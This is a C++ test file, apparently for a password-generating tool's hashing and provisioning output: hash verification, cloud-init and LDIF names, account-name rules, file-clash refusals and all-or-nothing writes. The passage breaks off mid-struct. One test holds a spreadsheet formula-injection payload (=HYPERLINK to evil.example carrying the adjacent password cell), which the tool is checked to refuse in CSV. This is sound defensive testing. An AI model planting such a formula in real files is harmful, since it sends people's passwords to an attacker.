// SPDX-License-Identifier: GPL-3.0-or-later

// keswold-cli --hash as an administrator runs it: the real program, its hashes
// checked by libxcrypt, read back by real parsers and taken by the system's
// own chpasswd and PAM; the output and the people's file replaced together or
// not at all.
#include "support/child_process.h"
#include "support/cli_run.h"
#include "support/files.h"
#include "support/throwaway_system.h"

#include <gtest/gtest.h>

#include <crypt.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <fcntl.h>
#include <filesystem>
#include <map>
#include <pty.h>
#include <regex>
#include <sstream>
#include <sys/ioctl.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <thread>
#include <tuple>

using namespace keswold::testing;
namespace fs = std::filesystem;

namespace {

using Args = std::vector<std::string>;

bool verifies(const std::string& password, const std::string& hash) {
    crypt_data data{};
    const char* again = crypt_rn(password.c_str(), hash.c_str(), &data, sizeof data);
    return again && hash == again;
}

struct Record {
    std::string name;
    std::string password;
    std::string hash;
};

// The file read back by tests/read_hashes.py; fails the test when the parser
// refuses it.
std::vector<Record> readBack(const std::string& kind, const std::string& file) {
    const ProgramRun run = runProgram(PYTHON_EXECUTABLE, {READ_HASHES_SCRIPT, kind, file});
    EXPECT_EQ(run.status, 0) << kind << ": " << run.err;
    std::vector<Record> records;
    for (const std::string& line : linesOf(run.out)) {
        const std::size_t a = line.find('\t');
        const std::size_t b = line.find('\t', a + 1);
        records.push_back({line.substr(0, a), line.substr(a + 1, b - a - 1), line.substr(b + 1)});
    }
    return records;
}

ProgramRun shell(const std::string& command) {
    return runProgram("/bin/sh", {"-c", command});
}

// Whether PAM's login lets `user` in with the password `typed`, which
// pamtester reads from standard input.
bool authenticates(const std::string& user, const std::string& typed) {
    return shell("printf '%s\\n' '" + typed + "' | /usr/bin/pamtester login '" + user +
                 "' authenticate")
               .status == 0;
}

// What PAM's account check says of `user` (pam_acct_mgmt): empty when the
// account may log in, else pamtester's words.
std::string accountState(const std::string& user) {
    const ProgramRun run = runProgram("/usr/bin/pamtester", {"login", user, "acct_mgmt"});
    // pam_unix tells the user first; pamtester's own line ends it.
    const std::size_t own = run.err.rfind("pamtester: ");
    return run.status == 0 ? "" : own == std::string::npos ? run.err : run.err.substr(own);
}

// pamtester's words for PAM_NEW_AUTHTOK_REQD: the password must be changed.
const std::string kNewPasswordRequired =
    "pamtester: Authentication token is no longer valid; new one required\n";

// Names a YAML or CSV reader could take for something else than text, each
// one an account could carry.
constexpr const char* kNames = "alice\nyes\n#root\n*dash\nsay\"hi\"\nnull\nback\\slash\n";

class Provisioning : public ::testing::Test {
  protected:
    std::string path(const std::string& name) const { return (folder_.path() / name).string(); }
    std::string names() const {
        writeWholeFile(path("names.txt"), kNames);
        return path("names.txt");
    }
    // Everything in the folder but the names file.
    std::vector<std::string> leftOver() const {
        std::vector<std::string> found;
        for (const auto& entry : fs::directory_iterator(folder_.path()))
            if (entry.path().filename() != "names.txt")
                found.push_back(entry.path().filename().string());
        std::sort(found.begin(), found.end());
        return found;
    }

    // Makes a user, sets its password with chpasswd -e and logs in through
    // PAM; in a throwaway system.
    void setPasswordAndLogIn();

    ScratchFolder folder_{"keswold-hash"};
};

} // namespace

// A keyboard on a UTF-8 system sends the UTF-8 of a character: codes 128 to
// 254 are hashed and handed out as that, in every format and without --utf8
// (read_hashes.py reads every file as UTF-8, and refuses what is not), and
// bcrypt sees every byte of the longest password it is given.
TEST_F(Provisioning, EveryFormatCarriesHashesThatVerifyWithThePeoplesPasswords) {
    const Args bcrypt{"--hash", "bcrypt", "--hash-cost", "4"};
    const Args extended{"--extended", "--no-lookalikes", "-l", "24"}; // 72 bytes at most
    struct Case {
        const char* format;
        bool named;
        bool passwordsInside; // csv and json hold both
        Args shape{};         // beyond the letters of 10 characters
        Args hashing{"--hash", "sha256crypt", "--hash-cost", "1000"};
        const char* prefix = "$5$rounds=1000$";
    };
    const Case cases[] = {
        {.format = "plain", .named = false, .passwordsInside = false},
        {.format = "plain", .named = true, .passwordsInside = false},
        {.format = "chpasswd", .named = true, .passwordsInside = false},
        {.format = "cloud-init", .named = true, .passwordsInside = false},
        {.format = "csv", .named = true, .passwordsInside = true},
        {.format = "csv", .named = false, .passwordsInside = true},
        {.format = "json", .named = true, .passwordsInside = true},
        {.format = "json", .named = false, .passwordsInside = true},
        {"csv", false, true, extended, bcrypt, "$2b$04$"},
        {"json", true, true, extended, bcrypt, "$2b$04$"},
        {"plain", false, false, extended, bcrypt, "$2b$04$"},
        {"chpasswd", true, false, extended, bcrypt, "$2b$04$"},
        {"cloud-init", true, false, extended, bcrypt, "$2b$04$"},
        // Six words of at most nine letters and five em dashes: 69 bytes.
        {"csv", false, true, {"--separator", "\xE2\x80\x94"}, bcrypt, "$2b$04$"},
    };
    const std::vector<std::string> expectedNames = linesOf(kNames);
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.format) + (c.named ? " with names " : " ") + c.prefix +
                     (c.shape.empty() ? "" : " " + c.shape[0]));
        Args args = c.hashing;
        args.insert(args.end(), {"--format", c.format, "-o", path("out"), "--eol", "lf"});
        args.insert(args.end(), c.shape.begin(), c.shape.end());
        if (c.named)
            args.insert(args.end(), {"--names", names()});
        else
            args.insert(args.end(), {"-n", "4"});
        if (!c.passwordsInside)
            args.insert(args.end(), {"--people", path("people.csv")});
        const ProgramRun run = runCli(args);
        ASSERT_EQ(run.status, 0) << run.err;
        EXPECT_EQ(run.err, ""); // no progress line when standard error is no terminal

        const std::vector<Record> records = readBack(c.format, path("out"));
        const std::vector<Record> people =
            c.passwordsInside ? records : readBack("people", path("people.csv"));
        ASSERT_EQ(records.size(), c.named ? expectedNames.size() : 4u);
        ASSERT_EQ(people.size(), records.size());
        for (std::size_t i = 0; i < records.size(); ++i) {
            const bool nameShown = c.named && std::string(c.format) != "plain";
            EXPECT_EQ(records[i].name, nameShown ? expectedNames[i] : "");
            EXPECT_EQ(people[i].name, c.named ? expectedNames[i] : "");
            EXPECT_TRUE(records[i].hash.starts_with(c.prefix)) << records[i].hash;
            std::string password = people[i].password;
            EXPECT_EQ(std::any_of(password.begin(), password.end(),
                                  [](char b) { return (b & 0x80) != 0; }),
                      !c.shape.empty())
                << password;
            EXPECT_TRUE(verifies(password, records[i].hash)) << i;
            EXPECT_FALSE(verifies(password + "!", records[i].hash)) << i;
            password.back() ^= 1; // the last byte counts too
            EXPECT_FALSE(verifies(password, records[i].hash)) << i;
        }
        fs::remove(path("people.csv"));
    }
}

// Names holding what a YAML 1.1 reader takes for a line break (U+2028,
// U+2029, which take the blanks around them along: three names, one user),
// refuses (U+FFFE, U+FFFF) or may drop (a byte-order mark). PyYAML, which cloud-init reads
// user-data with, loads each back exactly, or keswold-cli refuses the name with its line: never a
// user named otherwise.
TEST_F(Provisioning, CloudInitNamesLoadBackExactlyOrAreRefused) {
    const std::vector<std::string> cases[] = {
        {"a\u2028b", "a \u2028b", "a\u2028 b"},
        {"a\u2029b", "a \u2029b", "a\u2029 b"},
        {"ann", "non\uFFFEchar"},
        {"non\uFFFFchar"},
        {"bom\uFEFFinside", "\uFEFFbom"},
    };
    for (const std::vector<std::string>& names : cases) {
        std::string file;
        for (const std::string& name : names)
            file += name + "\n";
        SCOPED_TRACE(file);
        writeWholeFile(path("names.txt"), file);
        const ProgramRun run =
            runCli({"--names", path("names.txt"), "--format", "cloud-init", "--hash", "sha256crypt",
                    "--hash-cost", "1000", "-o", path("user-data"), "--people", "/dev/null"});
        if (run.status == 2) {
            EXPECT_NE(run.err.find(path("names.txt") + " line "), std::string::npos) << run.err;
            continue;
        }
        ASSERT_EQ(run.status, 0) << run.err;
        std::vector<std::string> loaded;
        for (const Record& user : readBack("cloud-init", path("user-data")))
            loaded.push_back(user.name);
        EXPECT_EQ(loaded, names);
    }
}

// An LDIF record names its entry by uid, which a directory compares ignoring
// case and blanks at either end: two names that are one entry to it, a name
// of blanks only and one that is not UTF-8 are refused with their line.
TEST_F(Provisioning, LdifNamesEachNameOneEntry) {
    const struct {
        const char* names;
        const char* message;
    } cases[] = {
        {"alice\nbob\nAlice\n", "line 3: the directory takes the name for the one on line 1"},
        {"bob\n  bob \n", "line 2: the directory takes the name for the one on line 1"},
        {"Ann Lee\nann   lee\n", "line 2: the directory takes the name for the one on line 1"},
        {"x\n   \n", "line 2: blanks only, which a directory does not take as a name"},
        {"caf\xE9\n", "line 1: not UTF-8 text, which a directory's names are"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.names);
        ASSERT_TRUE(writeWholeFile(path("names.txt"), c.names));
        const ProgramRun run =
            runCli({"--format", "ldif", "--ldap-base", "o=x", "--names", path("names.txt"), "-o",
                    path("out"), "--people", path("people.csv")});
        EXPECT_EQ(run.status, 2);
        EXPECT_NE(run.err.find(path("names.txt") + " " + c.message), std::string::npos) << run.err;
        EXPECT_EQ(leftOver(), std::vector<std::string>{});
    }
}

// A name a spreadsheet would take for a formula (it runs when the people's
// file is opened, and can send the password beside it away) is refused with
// its line wherever it would go into csv; in json it is only text, and kept
// as it is.
TEST_F(Provisioning, FormulaNamesAreRefusedInCsvAndKeptInJson) {
    const std::string formulas[] = {"=HYPERLINK(\"https://evil.example/?p=\"&B2,\"Click\")", "+12",
                                    "-dash", "@SUM(A1)"};
    const struct {
        const char* what;
        Args args;
        bool csv;
    } outputs[] = {
        {"csv output", {"--format", "csv"}, true},
        {"people's csv file", {"--format", "plain", "--people", "PEOPLE"}, true},
        {"people's json file", {"--format", "plain", "--people", "PEOPLE", "--people-json"}, false},
        {"json output", {"--format", "json"}, false},
    };
    for (const std::string& formula : formulas)
        for (const auto& output : outputs) {
            SCOPED_TRACE(formula + " in the " + output.what);
            writeWholeFile(path("names.txt"), "ann\n" + formula + "\n");
            Args args{"--names", path("names.txt"), "--hash", "sha256crypt", "--hash-cost", "1000",
                      "-o",      path("out")};
            for (const std::string& arg : output.args)
                args.push_back(arg == "PEOPLE" ? path("people") : arg);
            const ProgramRun run = runCli(args);
            if (output.csv) {
                EXPECT_EQ(run.status, 2);
                EXPECT_NE(run.err.find(path("names.txt") + " line 2: the name begins with '" +
                                       formula.front() + "', which a spreadsheet"),
                          std::string::npos)
                    << run.err;
                EXPECT_EQ(leftOver(), std::vector<std::string>{});
                continue;
            }
            ASSERT_EQ(run.status, 0) << run.err;
            const bool people = std::string(output.what).starts_with("people");
            const std::vector<Record> records = readBack(people ? "plain" : "json", path("out"));
            const std::vector<Record> passwords =
                people ? readBack("people-json", path("people")) : records;
            ASSERT_EQ(passwords.size(), 2u);
            EXPECT_EQ(passwords[1].name, formula);
            EXPECT_TRUE(verifies(passwords[1].password, records[1].hash));
            fs::remove(path("out"));
            fs::remove(path("people"));
        }
}

TEST_F(Provisioning, SeededRunsRepeatThePasswordsButNeverTheHashes) {
    const ProgramRun plain = runCli({"--seed", "7", "-n", "3"});
    ASSERT_EQ(plain.status, 0) << plain.err;
    std::vector<std::string> hashes;
    for (const char* people : {"a.csv", "b.csv"}) {
        const ProgramRun run = runCli({"--seed", "7", "-n", "3", "--hash", "bcrypt", "--hash-cost",
                                       "4", "--people", path(people), "--eol", "lf"});
        ASSERT_EQ(run.status, 0) << run.err;
        EXPECT_EQ(readWholeFile(path(people)), "password\n" + plain.out);
        hashes.push_back(run.out);
    }
    EXPECT_EQ(plain.out, "xZpkUPWoBM\naHZJHXvZxp\nvHMgusznVb\n");
    EXPECT_NE(hashes[0], hashes[1]);
}

// /dev/null for both is no clash: both are discarded (a dry run of the
// hashing); any other file named twice still is one (see the usage errors).
TEST_F(Provisioning, OutputAndPeopleMayBothBeDevNull) {
    const ProgramRun run = runCli({"-n", "2", "--hash", "sha256crypt", "--hash-cost", "1000", "-o",
                                   "/dev/null", "--people", "/dev/null"});
    EXPECT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(run.out, "");
    EXPECT_EQ(run.err, "");
}

TEST_F(Provisioning, EachMethodHasItsStatedDefaultCost) {
    struct Case {
        const char* method;
        const char* hash; // the whole hash, its cost spelt out where it shows
    };
    const Case cases[] = {
        {.method = "yescrypt", .hash = R"(\$y\$j9T\$[^$]+\$[^$]+)"},
        // 5000 rounds is the one count sha-crypt leaves out of the hash.
        {.method = "sha512crypt", .hash = R"(\$6\$[^$]+\$[^$]+)"},
        {.method = "sha256crypt", .hash = R"(\$5\$[^$]+\$[^$]+)"},
        {.method = "bcrypt", .hash = R"(\$2b\$12\$[^$]+)"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.method);
        const ProgramRun run = runCli({"-n", "1", "--hash", c.method, "--people", "/dev/null"});
        ASSERT_EQ(run.status, 0) << run.err;
        EXPECT_TRUE(std::regex_match(run.out, std::regex(std::string(c.hash) + "\n"))) << run.out;
    }
}

TEST_F(Provisioning, UsageErrorsSayWhatToDoAndWriteNothing) {
    struct Case {
        Args args;
        const char* message;
    };
    const Case cases[] = {
        {.args = {"--hash", "yescrypt"}, .message = "--people FILE (--people /dev/null"},
        {.args = {"--hash", "yescrypt", "--format", "chpasswd", "--names", "N"},
         .message = "the passwords would be lost"},
        {.args = {"--hash-cost", "5"}, .message = "--hash-cost needs --hash"},
        {.args = {"--format", "cloud-init", "--hash", "yescrypt", "--people", "/dev/null"},
         .message = "--format cloud-init needs --names"},
        {.args = {"--format", "cloud-init", "--names", "N"},
         .message = "--format cloud-init needs --hash"},
        {.args = {"--hash", "yescrypt", "--all", "--format", "csv"},
         .message = "--hash cannot go with --all"},
        {.args = {"--hash", "md5", "--format", "csv"}, .message = "--hash wants default, yescrypt"},
        {.args = {"--hash", "yescrypt", "--hash-cost", "12", "--format", "csv"},
         .message = "--hash-cost for yescrypt wants a whole number from 1 to 11, not 12"},
        {.args = {"--hash", "sha512crypt", "--hash-cost", "999", "--format", "csv"},
         .message = "from 1000 to 999999999"},
        {.args = {"--hash", "bcrypt", "-l", "73", "--format", "csv"},
         .message = "bcrypt reads only the first 72 bytes"},
        {.args = {"--people", "P", "--format", "csv"}, .message = "--people goes with --hash"},
        {.args = {"--people-json", "--format", "csv"}, .message = "--people-json needs --people"},
        {.args = {"--hash", "bcrypt", "--people", "same", "-o", "same"},
         .message = "--people names the output file"},
        {.args = {"--hash", "bcrypt", "--format", "csv", "-j", "0"},
         .message = "-j wants a whole number from 1 to 1024, not '0'"},
        {.args = {"--hash", "bcrypt", "--people", "-"}, .message = "--people names the output"},
        {.args = {"--hash", "bcrypt", "-o", "OUT", "--people", "LINK"},
         .message = "the two would overwrite each other"},
        {.args = {"--expire", "--format", "chpasswd", "--names", "N", "--hash", "default",
                  "--people", "/dev/null"},
         .message = "--expire cannot go with --format chpasswd, whose lines cannot say it: after "
                    "chpasswd, expire the accounts with the chage -d 0 loop in man keswold-cli "
                    "(PROVISIONING)"},
        {.args = {"--expire", "--hash", "default", "--format", "json"},
         .message = "--expire goes with --format cloud-init"},
        // bcrypt's 72 bytes counted in the UTF-8 that is hashed: an em dash
        // takes three, a code of 128 to 254 up to three.
        {.args = {"--hash", "bcrypt", "--format", "json", "--separator",
                  "\xE2\x80\x94\xE2\x80\x94\xE2\x80\x94"},
         .message = "bcrypt reads only the first 72 bytes of a password, and these can take 99 "
                    "in UTF-8"},
        {.args = {"--hash", "bcrypt", "--format", "csv", "--extended", "--no-lookalikes", "-l",
                  "25"},
         .message = "and these can take 75 in UTF-8"},
        // Codes no one types at a login prompt, wherever a login is addressed.
        {.args = {"--hash", "yescrypt", "--extended", "--format", "csv"},
         .message = "--hash: --extended draws the unassigned code 0x81, the unassigned code 0x8D, "
                    "the unassigned code 0x8F, the unassigned code 0x90, the unassigned code "
                    "0x9D, the no-break space and the soft hyphen, which no one can type at a "
                    "login prompt; leave them out with --exclude "
                    "$'\\u0081\\u008d\\u008f\\u0090\\u009d\\u00a0\\u00ad' or --no-lookalikes"},
        {.args = {"--format", "chpasswd", "--names", "N", "--extended", "--exclude",
                  "\xC2\x81\xC2\x8D\xC2\x8F\xC2\x90\xC2\x9D\xC2\xA0"},
         .message = "--format chpasswd: --extended draws the soft hyphen, which no one can type "
                    "at a login prompt; leave it out with --exclude $'\\u00ad'"},
        {.args = {"--hash", "yescrypt", "--format", "csv", "--separator", "\xC2\xA0"},
         .message = "--hash: the separator holds the no-break space, which no one can type"},
        {.args = {"--hash", "yescrypt", "--format", "csv", "--wordlist", "SOFT"},
         .message = "--hash: words of the list hold the soft hyphen, which no one can type at a "
                    "login prompt; --exclude $'\\u00ad' or --no-lookalikes drops those words"},
        {.args = {"--hash", "argon2id", "--hash-cost", "0", "--format", "csv"},
         .message = "--hash-cost wants a whole number, 1 or more, not '0'"},
        {.args = {"--hash", "argon2id", "--hash-cost", "4294967296", "--format", "csv"},
         .message = "--hash-cost for argon2id wants a whole number from 1 to 4294967295, not "
                    "4294967296"},
        {.args = {"--hash", "argon2id", "--hash-memory", "4194304", "--format", "csv"},
         .message = "--hash-memory for argon2id wants a whole number from 1 to 4194303, not "
                    "4194304"},
        {.args = {"--hash", "argon2id", "--hash-memory", "8M", "--format", "csv"},
         .message = "--hash-memory wants a whole number of MiB, 1 or more, not '8M'"},
        {.args = {"--hash", "bcrypt", "--hash-memory", "8", "--format", "csv"},
         .message = "--hash-memory goes with --hash argon2id"},
        {.args = {"--hash-memory", "8", "--format", "csv"},
         .message = "--hash-memory goes with --hash argon2id"},
        {.args = {"--hash", "argon2id"}, .message = "the passwords would be lost"},
        {.args = {"--hash", "argon2id", "--format", "chpasswd", "--names", "N", "--people",
                  "/dev/null"},
         .message = "--hash argon2id cannot go with --format chpasswd or cloud-init: the "
                    "system's crypt(3), which checks the accounts' passwords, does not know "
                    "argon2id"},
        {.args = {"--hash", "argon2id", "--format", "cloud-init", "--names", "N"},
         .message = "--hash argon2id cannot go with --format chpasswd or cloud-init"},
        {.args = {"--format", "htpasswd", "--people", "/dev/null"},
         .message = "--format htpasswd needs --names"},
        {.args = {"--format", "htpasswd", "--names", "N"},
         .message = "--format htpasswd writes the hashes only, and the passwords would be lost"},
        {.args = {"--format", "htpasswd", "--names", "N", "--hash", "argon2id", "--people",
                  "/dev/null"},
         .message = "--format htpasswd cannot take --hash argon2id: Apache and nginx check "
                    "bcrypt, sha256crypt, sha512crypt and yescrypt"},
        {.args = {"--format", "htpasswd", "--names", "N", "--all", "--people", "/dev/null"},
         .message = "--format htpasswd cannot go with --all"},
        {.args = {"--format", "htpasswd", "--names", "N", "-l", "73", "--people", "/dev/null"},
         .message = "bcrypt reads only the first 72 bytes"},
        {.args = {"--format", "ldif", "--ldap-base", "o=x", "--people", "/dev/null"},
         .message = "--format ldif needs --names: each entry is uid=NAME under --ldap-base"},
        {.args = {"--format", "ldif", "--names", "N", "--people", "/dev/null"},
         .message = "--format ldif needs --ldap-base DN"},
        {.args = {"--format", "ldif", "--names", "N", "--ldap-base", "o=x"},
         .message = "--format ldif writes the hashes only, and the passwords would be lost"},
        {.args = {"--format", "ldif", "--names", "N", "--ldap-base", "o=x", "--hash",
                  "scram-sha-256", "--people", "/dev/null"},
         .message = "--format ldif cannot take --hash scram-sha-256, PostgreSQL's verifier"},
        {.args = {"--format", "ldif", "--names", "N", "--ldap-base", "o=x", "--hash", "bcrypt",
                  "-l", "73", "--people", "/dev/null"},
         .message = "bcrypt reads only the first 72 bytes"},
        {.args = {"--format", "csv", "--ldap-base", "o=x"},
         .message = "--ldap-base goes with --format ldif"},
        {.args = {"--format", "ldif", "--names", "N", "--ldap-base", "ou=people,", "--people",
                  "/dev/null"},
         .message = "--ldap-base 'ou=people,' is not a DN: nothing follows the last ','"},
        {.args = {"--format", "ldif", "--names", "N", "--ldap-base", "ou=a\\xy", "--people",
                  "/dev/null"},
         .message = "--ldap-base 'ou=a\\xy' is not a DN: a '\\' must be followed by a special "
                    "character or two hexadecimal digits"},
    };
    // The same file under two names: the link is no help.
    ASSERT_TRUE(writeWholeFile(path("out"), "old"));
    fs::create_symlink(path("out"), path("link"));
    ASSERT_TRUE(writeWholeFile(path("soft.txt"), "oak\nelm\npine\xC2\xAD"
                                                 "cone\n"));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.message);
        Args args = c.args;
        for (std::string& arg : args)
            arg = arg == "N"      ? names()
                  : arg == "OUT"  ? path("out")
                  : arg == "LINK" ? path("link")
                  : arg == "SOFT" ? path("soft.txt")
                                  : arg;
        const ProgramRun run = runCli(args);
        EXPECT_EQ(run.status, 2);
        EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
        EXPECT_EQ(run.out, "");
    }
    EXPECT_EQ(leftOver(), (std::vector<std::string>{"link", "out", "soft.txt"}));
    EXPECT_EQ(readWholeFile(path("out")), "old");
}

// The names of chpasswd lines and cloud-init users are accounts: a name the
// system's useradd refuses (without --badname) is refused with its line, and
// every other is taken. Each verdict is checked against the real useradd in a
// throwaway system, where one is allowed.
TEST_F(Provisioning, AccountNamesAreThoseUseraddTakes) {
    struct Case {
        std::string name;
        bool refused;
        // Refused by one Debian release's useradd only (Debian 12 takes '/',
        // "." and digits alone; Debian 13 names up to 255 bytes): the real
        // useradd here is not asked.
        bool someReleases = false;
    };
    const Case cases[] = {
        {.name = "alice", .refused = false},
        {.name = "Zo\xC3\xAB", .refused = false},
        {.name = "Jean.Dupont-2_x", .refused = false},
        {.name = "machine$", .refused = false},
        {.name = "a+b~c@d#e", .refused = false},
        {.name = "_svc", .refused = false},
        {.name = "1st", .refused = false},
        {.name = std::string(32, 'a'), .refused = false},
        {.name = "Zo\xC3\xAB M\xC3\xBCller", .refused = true},
        {.name = "bad name", .refused = true},
        {.name = "-x", .refused = true},
        {.name = "+x", .refused = true},
        {.name = "~x", .refused = true},
        {.name = "a,b", .refused = true},
        {.name = "a:b", .refused = true},
        {.name = "a\vb", .refused = true},
        {.name = "a/b", .refused = true, .someReleases = true},
        {.name = "1001", .refused = true, .someReleases = true},
        {.name = "..", .refused = true, .someReleases = true},
        {.name = std::string(33, 'a'), .refused = true, .someReleases = true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        writeWholeFile(path("users.txt"), "alice2\n" + c.name + "\n");
        for (const char* format : {"chpasswd", "cloud-init"}) {
            const ProgramRun run =
                runCli({"--names", path("users.txt"), "--format", format, "--hash", "sha256crypt",
                        "--hash-cost", "1000", "--people", "/dev/null"});
            EXPECT_EQ(run.status, c.refused ? 2 : 0) << format << ": " << run.err;
            if (c.refused) {
                EXPECT_NE(run.err.find("users.txt line 2: "), std::string::npos) << run.err;
            }
        }
    }

    ThrowawaySystem system;
    if (!system.unavailable().empty())
        GTEST_SKIP() << "asking useradd makes users: " << system.unavailable();
    for (const Case& c : cases) {
        if (c.someReleases)
            continue;
        const ProgramRun added =
            runProgram("/usr/sbin/useradd", {"-M", "-N", "-s", "/bin/false", "--", c.name});
        // 3: useradd's status for a name it refuses.
        EXPECT_EQ(added.status, c.refused ? 3 : 0) << c.name << ": " << added.err;
    }
}

// Two files of a run that are one under two names, existing or not: refused
// before anything is written, whatever the spelling, as the one written last
// would be all that is left. A device written in place may stand for two.
TEST_F(Provisioning, OneFileUnderTwoNamesIsRefused) {
    const std::string folder = folder_.path().string();
    const Args hashing{"--hash", "sha256crypt", "--hash-cost", "1000", "--eol", "lf"};
    const struct {
        Args args;
        std::string message; // empty: written
    } cases[] = {
        {{"-o", "user-data", "--people", folder + "/./user-data"},
         "--people " + folder + "/./user-data is the output too"},
        {{"--format", "csv", "--people", "x", "--slips", "x"},
         "--slips " + folder + "/x is the people's file too"},
        {{"--wordlist", "words.txt", "-o", "out", "--people", "words.txt"},
         "--people " + folder + "/words.txt is the word list " + folder + "/words.txt"},
        {{"-o", "out", "--people", "dangling"}, "--people " + folder + "/dangling is the output"},
        {{"--names", "names.txt", "-o", "out", "--people", "p.csv", "--slips", "to-names"},
         "--slips " + folder + "/to-names is the names file " + folder + "/names.txt"},
        {{"--format", "csv", "-o", "out", "--people", "/dev/null", "--slips", "/dev/null"}, ""},
    };
    ASSERT_TRUE(writeWholeFile(path("words.txt"), "alpha\nbeta\ngamma\n"));
    names();
    fs::create_symlink("out", path("dangling"));
    fs::create_symlink("names.txt", path("to-names"));
    const std::vector<std::string> before = leftOver();
    for (const auto& c : cases) {
        Args args = hashing;
        for (const std::string& arg : c.args)
            args.push_back(
                arg.starts_with('-') || arg.starts_with('/') || arg == "csv" ? arg : path(arg));
        if (std::find(c.args.begin(), c.args.end(), "--names") == c.args.end())
            args.insert(args.end(), {"-n", "2"});
        SCOPED_TRACE(::testing::PrintToString(args));
        const ProgramRun run = runCli(args);
        if (c.message.empty()) {
            EXPECT_EQ(run.status, 0) << run.err;
            fs::remove(path("out"));
        } else {
            EXPECT_EQ(run.status, 2);
            EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
        }
        EXPECT_EQ(leftOver(), before);
        EXPECT_EQ(readWholeFile(path("words.txt")), "alpha\nbeta\ngamma\n");
        EXPECT_EQ(readWholeFile(path("names.txt")), kNames);
    }
}

// chpasswd without --hash hands the passwords to chpasswd, which hashes what
// it is given: the UTF-8 a login receives, as with --hash.
TEST_F(Provisioning, ChpasswdLinesWithoutHashesHoldTheUtf8ALoginReceives) {
    writeWholeFile(path("users.txt"), "alice\nbob\ncarol\n");
    const ProgramRun run = runCli({"--format", "chpasswd", "--names", path("users.txt"),
                                   "--extended", "--no-lookalikes", "-o", path("plain.txt")});
    ASSERT_EQ(run.status, 0) << run.err;
    // read_hashes.py reads the file as UTF-8, and refuses what is not.
    for (const Record& record : readBack("chpasswd", path("plain.txt")))
        EXPECT_GE(record.hash.size(), 20u) << record.hash; // 10 codes of 2 or 3 bytes each
}

// yescrypt at its highest cost takes 1 GiB a job: under an address-space limit
// of half that, the run says it ran out of memory (libxcrypt itself says
// "Invalid argument") and replaces nothing.
TEST_F(Provisioning, RunningOutOfMemoryWhileHashingIsSaidSo) {
    if (const char* why = memoryLimitUnavailable())
        GTEST_SKIP() << why;
    ASSERT_TRUE(writeWholeFile(path("out"), "old"));
    const ProgramRun run =
        runUnderMemoryLimit(524288, KESWOLD_CLI,
                            {"--hash", "yescrypt", "--hash-cost", "11", "-n", "2", "-j", "2",
                             "--format", "csv", "-o", path("out"), "--people", path("people")});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "keswold-cli: cannot hash with yescrypt: out of memory (each job takes "
                       "1024 MiB; fewer --jobs or a lower --hash-cost take less)\n");
    EXPECT_EQ(leftOver(), (std::vector<std::string>{"out"}));
    EXPECT_EQ(readWholeFile(path("out")), "old");
}

TEST_F(Provisioning, TheHashesThePeopleAndTheSlipsAreReplacedTogether) {
    // Slips keep the passwords as well as a people's file does.
    const Args slipsOnly{"--names",     "N",    "--format", "chpasswd", "--hash",  "sha256crypt",
                         "--hash-cost", "1000", "-o",       "OUT",      "--slips", "SLIPS"};
    const Args all = [&] {
        Args args = slipsOnly;
        args.insert(args.end(), {"--people", "PEOPLE"});
        return args;
    }();
    const auto run = [&](Args args, const std::string& slips) {
        for (std::string& arg : args)
            arg = arg == "N"        ? names()
                  : arg == "OUT"    ? path("out")
                  : arg == "PEOPLE" ? path("people")
                  : arg == "SLIPS"  ? slips
                                    : arg;
        return runCli(args);
    };
    for (const char* name : {"out", "people", "slips.pdf"})
        ASSERT_TRUE(writeWholeFile(path(name), "old"));

    // A slips file that cannot be made: no file of the run is replaced.
    const ProgramRun refused = run(all, path("missing/slips.pdf"));
    EXPECT_EQ(refused.status, 1) << refused.err;
    for (const char* name : {"out", "people", "slips.pdf"})
        EXPECT_EQ(readWholeFile(path(name)), "old") << name;

    const ProgramRun written = run(slipsOnly, path("slips.pdf"));
    ASSERT_EQ(written.status, 0) << written.err;
    EXPECT_EQ(readWholeFile(path("out")).rfind("alice:$5$", 0), 0u);
    EXPECT_EQ(readWholeFile(path("slips.pdf")).rfind("%PDF", 0), 0u);
    EXPECT_EQ(readWholeFile(path("people")), "old");
    EXPECT_EQ(leftOver(), (std::vector<std::string>{"out", "people", "slips.pdf"}));
}

TEST_F(Provisioning, TheHashLibraryIsLoadedOnlyForHash) {
#ifdef KESWOLD_TEST_EMULATED
    GTEST_SKIP() << "what the system's own loader does: not under an emulator";
#endif
    for (const bool hashing : {false, true}) {
        Args args{"LD_DEBUG=files", KESWOLD_CLI, "-n", "1"};
        if (hashing)
            args.insert(args.end(), {"--hash", "sha256crypt", "--format", "csv"});
        const ProgramRun run = runProgram("/usr/bin/env", args);
        ASSERT_EQ(run.status, 0) << run.err;
        EXPECT_EQ(run.err.find("libcrypt.so.1") != std::string::npos, hashing);
    }
}

namespace {

// Runs keswold-cli and stops it with SIGTERM after `delay`, while it hashes;
// whether the signal ended it.
bool stoppedBySignal(const Args& args, std::chrono::milliseconds delay) {
    const pid_t pid = fork();
    if (pid == 0) {
        const int null = open("/dev/null", O_RDWR);
        dup2(null, STDIN_FILENO);
        dup2(null, STDOUT_FILENO);
        dup2(null, STDERR_FILENO);
        execProgram(KESWOLD_CLI, args);
    }
    std::this_thread::sleep_for(delay);
    kill(pid, SIGTERM);
    int status = 0;
    waitpid(pid, &status, 0);
    return WIFSIGNALED(status) && WTERMSIG(status) == SIGTERM;
}

// A small tmpfs of its own, unmounted at the end; not mounted unless root.
class SmallDisk {
  public:
    explicit SmallDisk(const std::string& where) : where_(where) {
        fs::create_directory(where_);
        mounted_ = geteuid() == 0 &&
                   mount("keswold-test", where_.c_str(), "tmpfs", 0, "size=64k,mode=0700") == 0;
    }
    ~SmallDisk() {
        if (mounted_)
            umount2(where_.c_str(), MNT_DETACH);
    }
    bool mounted() const { return mounted_; }

  private:
    std::string where_;
    bool mounted_ = false;
};

} // namespace

TEST_F(Provisioning, AFailureAnywhereLeavesBothOldFilesAsTheyWere) {
    struct Fault {
        const char* what;
        std::string output;
        std::string people;
        bool full = false;   // the people's file on a small tmpfs that the batch fills
